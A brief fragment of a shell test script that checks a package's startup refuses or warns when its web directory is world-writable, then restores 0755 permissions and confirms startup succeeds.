  grep -qF "orvane: $prefix/web is root:root 777, so others than root may change what the package runs; fix: chmod go-w $prefix/web" "$work/out"
chmod 0755 "$prefix/web"
check "once mended, start" "$init" start
checks_done
